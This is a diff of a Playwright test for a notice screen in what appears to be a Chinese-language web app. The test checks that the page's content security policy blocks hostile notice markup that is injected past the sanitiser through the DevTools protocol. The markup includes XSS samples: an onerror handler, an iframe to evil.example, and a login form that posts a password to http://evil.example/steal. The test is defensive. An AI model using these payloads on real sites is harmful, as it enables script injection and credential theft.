@@ -201,13 +201,15 @@ test.describe('hostile notice content', () => {
     policyReports.take(fromSanitiser)
   })
 
-  test('with the sanitiser switched off, the host page\'s policy alone stops a hostile notice', async ({ page, openScreen, backEnd, policyReports, pageErrors }) => {
-    await page.addInitScript(() => {
-      ;(window as unknown as { __testSwitches: object }).__testSwitches = { rawRichText: true }
-    })
+  test('without the sanitiser, the host page\'s policy alone stops a hostile notice', async ({ page, openScreen, backEnd, policyReports, pageErrors }) => {
     const requests: string[] = []
     page.on('request', (r) => void (/evil\.example/.test(r.url()) && requests.push(r.url())))
     await page.route(/evil\.example/, (route) => route.abort())
+    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: '<p>停水通知</p>' }) })
+    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
+    await expect(page.locator('.banner-content__text')).toHaveText('停水通知')
+    // What the sanitiser would have taken out, written into the notice's text through the
+    // browser's own inspector, past the sanitiser and the page's Trusted Types: only the policy stands in its way.
     const markup = [
       '<p class="kept">停水通知正文</p>',
       '<img src="/api/files/none.png" onerror="window.__pwned = \'onerror\'">',
@@ -218,9 +220,10 @@ test.describe('hostile notice content', () => {
       '<iframe src="http://evil.example/frame"></iframe>',
       '<form id="steal" action="http://evil.example/steal" method="post"><input name="password" value="123456"><button id="login">登录</button></form>',
     ].join('')
-    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: markup }) })
-    await openScreen('/notice/Detail', { ...creds, id: 'EVIL', from: 'h5' })
-    await expect(page.locator('.banner-content__text .kept')).toHaveText('停水通知正文')
+    const inspector = await page.context().newCDPSession(page)
+    const { root } = await inspector.send('DOM.getDocument')
+    const { nodeId } = await inspector.send('DOM.querySelector', { nodeId: root.nodeId, selector: '.banner-content__text' })
+    await inspector.send('DOM.setOuterHTML', { nodeId, outerHTML: `<div class="banner-content__text">${markup}</div>` })
     // The markup really is in the page, unsanitised.
     await expect(page.locator('.banner-content__text form#steal')).toHaveCount(1)
     await page.locator('#js-link').click()
